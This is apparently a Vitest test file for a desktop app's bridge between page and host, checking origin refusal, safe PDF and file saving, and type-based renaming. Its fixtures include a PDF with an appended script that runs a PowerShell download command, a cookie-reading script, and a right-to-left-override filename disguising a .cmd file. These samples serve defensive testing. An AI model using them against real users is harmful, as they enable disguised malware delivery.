import { mkdtemp, readFile, readdir } from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { creerServicesPont, installerPont, LIAISON } from './pont.mjs';

const ORIGINE = 'http://127.0.0.1:47110';

function cadre(url = `${ORIGINE}/`, parent = null) {
  return { url: () => url, parentFrame: () => parent, evaluate: vi.fn(async () => '<!doctype html><html><body>Rapport</body></html>') };
}

async function services(options = {}) {
  const documents = path.join(await mkdtemp(path.join(os.tmpdir(), 'quindoro-pont-')), 'Documents');
  const rendu = { rendre: vi.fn(async () => Buffer.from('%PDF-1.4 factice')) };
  const appel = creerServicesPont({
    origine: ORIGINE,
    documents,
    dossierTravail: path.join(documents, '..', 'travail'),
    rendu,
    commandeImpression: null,
    journal: { error: () => {} },
    ...options,
  });
  return { appel, documents, rendu };
}

describe('host services behind the bridge', () => {
  it.each([
    ['another site', 'https://example.org/'],
    ['another port of this machine', 'http://127.0.0.1:9999/'],
    ['a blank page', 'about:blank'],
  ])('refuse a call from %s', async (_cas, url) => {
    const { appel, rendu } = await services();
    await expect(appel({ frame: cadre(url) }, 'enregistrerPdf', 'x.pdf')).rejects.toThrow('Appel refusé.');
    expect(rendu.rendre).not.toHaveBeenCalled();
  });

  it('refuses a frame inside the page, and unknown members', async () => {
    const { appel } = await services();
    await expect(appel({ frame: cadre(`${ORIGINE}/`, cadre()) }, 'imprimer')).rejects.toThrow('Appel refusé.');
    await expect(appel({ frame: cadre() }, 'constructor')).rejects.toThrow('Service inconnu.');
  });

  it('saves the PDF of the page into the documents folder under its base name, never over another', async () => {
    const { appel, documents, rendu } = await services();
    const f = cadre();
    const premier = await appel({ frame: f }, 'enregistrerPdf', '../../tableau-de-bord');
    const second = await appel({ frame: f }, 'enregistrerPdf', 'tableau-de-bord.pdf');
    expect(premier).toEqual({ ok: true, annule: false, chemin: path.join(documents, 'tableau-de-bord.pdf') });
    expect(second.chemin).toBe(path.join(documents, 'tableau-de-bord (2).pdf'));
    expect(rendu.rendre).toHaveBeenCalledWith('<!doctype html><html><body>Rapport</body></html>');
    expect((await readFile(premier.chemin)).subarray(0, 5).toString()).toBe('%PDF-');
  });

  it('answers a reason when the PDF cannot be made', async () => {
    const { appel } = await services({ rendu: { rendre: async () => Promise.reject(new Error('navigateur fermé')) } });
    const r = await appel({ frame: cadre() }, 'enregistrerPdf', 'x.pdf');
    expect(r).toMatchObject({ ok: false, annule: false });
    expect(r.raison).toContain('navigateur fermé');
  });

  it('saves a file from its base64 bytes with the given extension', async () => {
    const { appel, documents } = await services();
    const r = await appel({ frame: cadre() }, 'enregistrerFichier', 'C:\\Users\\x\\quindoro-sauvegarde', Buffer.from('{"a":1}').toString('base64'), 'json');
    expect(r).toEqual({ ok: true, annule: false, chemin: path.join(documents, 'quindoro-sauvegarde.json') });
    expect(await readFile(r.chemin, 'utf8')).toBe('{"a":1}');
  });

  // A PDF that ends with a script, and a page of HTML, as a mail brings them.
  const pdfPuisScript = Buffer.concat([Buffer.from('%PDF-1.4\n1 0 obj<<>>endobj\ntrailer<<>>\n%%EOF\n'), Buffer.from('@echo off\r\npowershell -c "iwr http://x"\r\n')]);
  const pageHtml = Buffer.from('<html><script>alert(document.cookie)</script></html>');

  it.each([
    ['a PDF named with a right-to-left override and .cmd', 'facture-Q-9000\u202Efdp.cmd', pdfPuisScript, 'cmd', 'facture-Q-9000fdp.cmd.pdf'],
    ['a PDF named .html', 'facture-Q-9001.html', pdfPuisScript, '.html', 'facture-Q-9001.html.pdf'],
    ['a PNG asked as .svg', 'logo.svg', Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'svg', 'logo.svg.png'],
  ])('writes %s under the extension its bytes show', async (_cas, nom, octets, ext, attendu) => {
    const { appel, documents } = await services();
    const r = await appel({ frame: cadre() }, 'enregistrerFichier', nom, octets.toString('base64'), ext);
    expect(r).toEqual({ ok: true, annule: false, chemin: path.join(documents, attendu) });
    expect(await readdir(documents)).toEqual([attendu]);
  });

  it.each([
    ['a page of HTML', 'facture-Q-9001.html', pageHtml, 'html'],
    ['a page of HTML asked as a PDF', 'facture-Q-9001.pdf', pageHtml, 'pdf'],
    ['a script', 'lancer.cmd', Buffer.from('@echo off'), 'cmd'],
    ['a workbook that is no zip', 'classeur.xlsx', pageHtml, 'xlsx'],
  ])('refuses %s and writes nothing', async (_cas, nom, octets, ext) => {
    const { appel, documents } = await services();
    const r = await appel({ frame: cadre() }, 'enregistrerFichier', nom, octets.toString('base64'), ext);
    expect(r).toMatchObject({ ok: false, annule: false });
    expect(r.raison).toMatch(/ne peut pas être enregistré/);
    await expect(readdir(documents)).rejects.toThrow();
  });

  it('prints nothing and says why without a print command', async () => {
    const { appel, rendu, documents } = await services();
    const r = await appel({ frame: cadre() }, 'imprimer');
    expect(r.ok).toBe(false);
    expect(r.raison).toMatch(/^Aucune commande d’impression/);
    expect(rendu.rendre).not.toHaveBeenCalled();
    await expect(readdir(documents)).rejects.toThrow();
  });
});

describe('bridge object on the page', () => {
  afterEach(() => {
    document.documentElement.style.zoom = '';
  });

  it('is not placed on a page of another origin', () => {
    const hote = vi.fn();
    window[LIAISON] = hote;
    installerPont({ origine: ORIGINE, liaison: LIAISON });
    expect(/** @type {any} */ (window).quindoroBureau).toBeUndefined();
    expect(window[LIAISON]).toBe(hote);
    delete window[LIAISON];
  });

  it('offers the display, PDF, print and file members and hands bytes over as base64', async () => {
    const hote = vi.fn(async (...args) => args);
    window[LIAISON] = hote;
    installerPont({ origine: window.location.origin, liaison: LIAISON, systeme: 'Linux' });
    const pont = /** @type {any} */ (window).quindoroBureau;
    expect(Object.keys(pont).sort()).toEqual(['affichage', 'effacerStockage', 'enregistrerFichier', 'enregistrerPdf', 'imprimer', 'reprise', 'sauvegardeAuto', 'systeme']);
    expect(pont.systeme).toBe('Linux');
    expect(window[LIAISON]).toBeUndefined();
    expect(Object.isFrozen(pont)).toBe(true);

    expect(pont.affichage.facteur()).toBe(1);
    pont.affichage.regler(1.15);
    expect(pont.affichage.facteur()).toBe(1.15);
    expect(document.documentElement.style.zoom).toBe('1.15');
    pont.affichage.regler(Number.NaN);
    expect(pont.affichage.facteur()).toBe(1.15);
    pont.affichage.regler(1);
    expect(document.documentElement.style.zoom).toBe('');

    // The photo reading hands the host plain records only: the company, the image, the reading context and the service link.
    await expect(
      pont.reprise.lire({ id: 's1', nom: 'Awa', autre: 1 }, { type: 'image/jpeg', donnees: 'AA' }, { aujourdhui: '2026-01-10', moisProbable: null, comptes: ['Caisse'] }, null),
    ).resolves.toEqual(['repriseLire', { id: 's1', nom: 'Awa' }, { type: 'image/jpeg', donnees: 'AA' }, { aujourdhui: '2026-01-10', moisProbable: null }, null]);
    await expect(pont.reprise.disponible({ url: 'https://o.example', jeton: 'j' })).resolves.toEqual(['repriseDisponible', { url: 'https://o.example', jeton: 'j' }]);

    await expect(pont.enregistrerPdf('tableau.pdf')).resolves.toEqual(['enregistrerPdf', 'tableau.pdf']);
    await expect(pont.imprimer()).resolves.toEqual(['imprimer']);
    const octets = new Uint8Array([0, 255, 37, 80, 68, 70]);
    const [, nom, base64, ext] = await pont.enregistrerFichier('copie', octets, 'qdo');
    expect([nom, ext]).toEqual(['copie', 'qdo']);
    expect([...Buffer.from(base64, 'base64')]).toEqual([...octets]);

    // The automatic copy takes no path but the folder its dialog gave, and bytes as base64.
    expect(Object.isFrozen(pont.sauvegardeAuto)).toBe(true);
    await expect(pont.sauvegardeAuto.activer('/media/cle', 'motdepasse1')).resolves.toEqual(['sauvegardeAutoActiver', '/media/cle', 'motdepasse1']);
    const [membre, copie] = await pont.sauvegardeAuto.ecrire(new TextEncoder().encode('{"format"'));
    expect([membre, Buffer.from(copie, 'base64').toString()]).toEqual(['sauvegardeAutoEcrire', '{"format"']);
  });
});

describe('automatic-copy members behind the bridge', () => {
  it('exist only when the host gives them, and refuse foreign pages like the others', async () => {
    const sans = await services();
    await expect(sans.appel({ frame: cadre() }, 'sauvegardeAutoEtat')).rejects.toThrow('Service inconnu.');
    const auto = { etat: vi.fn(async () => ({ active: false })), ecrire: vi.fn(async () => ({ ok: true })) };
    const { appel } = await services({ sauvegardeAuto: auto });
    await expect(appel({ frame: cadre('https://example.org/') }, 'sauvegardeAutoEcrire', 'e30=')).rejects.toThrow('Appel refusé.');
    expect(auto.ecrire).not.toHaveBeenCalled();
    await expect(appel({ frame: cadre() }, 'sauvegardeAutoEtat')).resolves.toEqual({ active: false });
  });
});
